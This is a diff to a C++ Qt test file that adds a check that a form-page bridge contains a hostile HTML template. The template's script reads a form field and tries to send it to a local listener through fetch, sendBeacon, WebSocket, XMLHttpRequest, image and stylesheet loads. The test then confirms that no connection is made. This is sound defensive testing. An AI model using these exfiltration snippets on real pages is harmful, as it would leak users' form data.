@@ -8,6 +8,8 @@
 
 #include <QFile>
 #include <QSignalSpy>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTemporaryDir>
 #include <QTest>
 
@@ -30,6 +32,7 @@ private slots:
     void messagesBeforeTheChannelAreKeptInOrder();
     void bridgeTakesOnlyJsonObjects();
     void hostileTemplateIsContained();
+    void templateReachesNoListener();
 };
 
 namespace {
@@ -273,6 +276,52 @@ void TestFormPageBridge::hostileTemplateIsContained()
                  probe.page(), QStringLiteral("document.getElementsByName('text').length"))
                  .toInt(),
         1);
+}
+
+// A template whose scripts try every road out of the page (pictures, a style sheet, a script,
+// fetch, a beacon, a web socket) and saved values whose signature is an address: a listener on
+// this machine hears nothing, and the page works as before.
+void TestFormPageBridge::templateReachesNoListener()
+{
+    TestEnvironment env;
+    QTcpServer listener;
+    QVERIFY(listener.listen(QHostAddress::LocalHost));
+    int connections = 0;
+    connect(&listener, &QTcpServer::newConnection, &listener, [&] {
+        while (QTcpSocket* socket = listener.nextPendingConnection()) {
+            ++connections;
+            socket->deleteLater();
+        }
+    });
+    const QString origin = QStringLiteral("127.0.0.1:%1").arg(listener.serverPort());
+    const QString templateHtml = QStringLiteral(
+        "<!DOCTYPE html><html><head>"
+        "<link rel=\"stylesheet\" href=\"http://%1/style.css\">"
+        "<script src=\"http://%1/script.js\"></script></head><body>"
+        "<img src=\"http://%1/pixel.png\"><input name=\"text\">"
+        "<canvas id=\"canvasClient\" name=\"canvasClient\" width=\"50\" height=\"50\"></canvas>"
+        "<script>"
+        "var leaked = document.getElementsByName('text')[0].value || 'contact';"
+        "try { fetch('http://%1/fetch?d=' + leaked).catch(function () {}); } catch (e) {}"
+        "try { navigator.sendBeacon('http://%1/beacon', leaked); } catch (e) {}"
+        "try { new WebSocket('ws://%1/socket'); } catch (e) {}"
+        "try { var x = new XMLHttpRequest(); x.open('GET', 'http://%1/xhr'); x.send(); }"
+        " catch (e) {}"
+        "var picture = new Image(); picture.src = 'http://%1/image?d=' + leaked;"
+        "document.body.style.backgroundImage = 'url(http://%1/background.png)';"
+        "</script></body></html>")
+                                     .arg(origin);
+    const Json saved { { "text", "Aimé Delorme" },
+        { "canvasClient", QStringLiteral("http://%1/canvas.png").arg(origin).toStdString() } };
+    BridgeProbe probe;
+    QVERIFY(probe.open(FormPageText::build(
+        templateHtml, QString::fromStdString(saved.dump()), QStringLiteral("{}"), QString())));
+    // The signatures are drawn half a second after the start-up.
+    QTest::qWait(1500);
+    QCOMPARE(connections, 0);
+    const std::optional<Json> values = probe.collect();
+    QVERIFY(values);
+    QCOMPARE((*values)["text"].get<std::string>(), "Aimé Delorme");
 }
 
 AUMIRA_TEST(TestFormPageBridge)
